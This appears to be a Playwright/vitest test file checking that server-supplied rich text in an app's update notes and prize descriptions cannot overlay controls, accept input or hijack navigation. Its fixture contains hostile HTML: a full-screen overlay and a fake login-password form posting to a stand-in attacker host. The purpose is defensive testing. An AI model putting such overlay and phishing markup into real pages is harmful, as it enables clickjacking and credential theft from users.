// Server rich text stays in its box: a fixed layer in the update notes or in a prize description
// covers no control, a form in the notes takes no input, and links never replace the app.
import { describe, expect, it } from 'vitest'
import type { Locator, Page } from 'playwright-core'
import { actionOf, ENDPOINT, openApp } from './support/browser'
import { PAGES, screen, useJourney } from './support/journey'

const journey = useJourney()

const TAKEOVER =
  '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff;font-size:40px">已覆盖</div>' +
  '<p style="position:absolute;top:0;left:0;width:375px;height:812px;background:#f00">也覆盖</p>' +
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>' +
  '<form><button type="submit">领取奖励</button></form>' +
  '<a href="https://shop.example/notes" data-test="web-link">查看详情</a> <a href="/pages/my/my" data-test="app-link">去我的</a>'

/** Answers `name` with `reply` and lets every other action through to the demo backend. */
async function answer(page: Page, name: string, reply: unknown) {
  await page.route(ENDPOINT, (route) =>
    actionOf(route.request()) === name ? route.fulfill({ contentType: 'application/json', body: JSON.stringify(reply) }) : route.fallback(),
  )
}

/** Whether a tap at the middle of `control` reaches it (nothing lies on top). */
async function reachable(control: Locator): Promise<boolean> {
  return control.evaluate((element) => {
    const rect = element.getBoundingClientRect()
    const hit = document.elementFromPoint(rect.left + rect.width / 2, rect.top + rect.height / 2)
    return !!hit && (hit === element || element.contains(hit))
  })
}

async function expectContained(page: Page, rich: Locator) {
  expect(await rich.locator('form, input, button, textarea').count()).toBe(0)
  expect(await rich.getByText('已覆盖').count()).toBe(1)
  const web = rich.locator('[data-test="web-link"]')
  expect([await web.getAttribute('target'), await web.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
  const inApp = rich.locator('[data-test="app-link"]')
  expect(await inApp.getAttribute('href')).toBeNull()
  const before = page.url()
  await inApp.click()
  await page.waitForTimeout(200)
  expect(page.url()).toBe(before)
}

describe('rich text stays in its box', () => {
  it('update notes cannot cover "立即更新" nor take input', async () => {
    const { page } = journey.phone
    const { server } = journey
    await answer(page, 'checkappversion', {
      errno: 1,
      message: '发现新版本',
      data: { version: '9.9.9', text: TAKEOVER, url: `${server.origin}/packages/lumora-9.9.9.json` },
    })
    // The update modal stands above the ads.
    await openApp(page)
    const modal = page.locator('.update-modal:visible')
    await modal.waitFor()
    const notes = modal.locator('.rich-text')
    await notes.getByText('已覆盖').waitFor()
    // Polled: the modal may still be moving in.
    await expect.poll(() => reachable(modal.getByRole('button', { name: '立即更新' }))).toBe(true)
    await expectContained(page, notes)
  })

  it("a prize description cannot cover the info sheet's close button", async () => {
    const { page } = journey.phone
    await answer(page, 'getgoods', {
      errno: 0,
      message: 'ok',
      data: { prize_title: '测试奖品', reference_price: '9.90', prize_content: TAKEOVER },
    })
    await openApp(page, `${PAGES.box}?id=101`)
    const prize = screen(page, PAGES.box).locator('[data-test="prize"]').first()
    await prize.click()
    await prize.click()
    const sheet = page.locator('.info:visible')
    await sheet.getByText('已覆盖').waitFor()
    const close = sheet.locator('.info__close')
    // Polled: the sheet may still be sliding up.
    await expect.poll(() => reachable(close)).toBe(true)
    await expectContained(page, sheet.locator('.rich-text'))
    await close.click()
    await sheet.waitFor({ state: 'hidden' })
  })
})
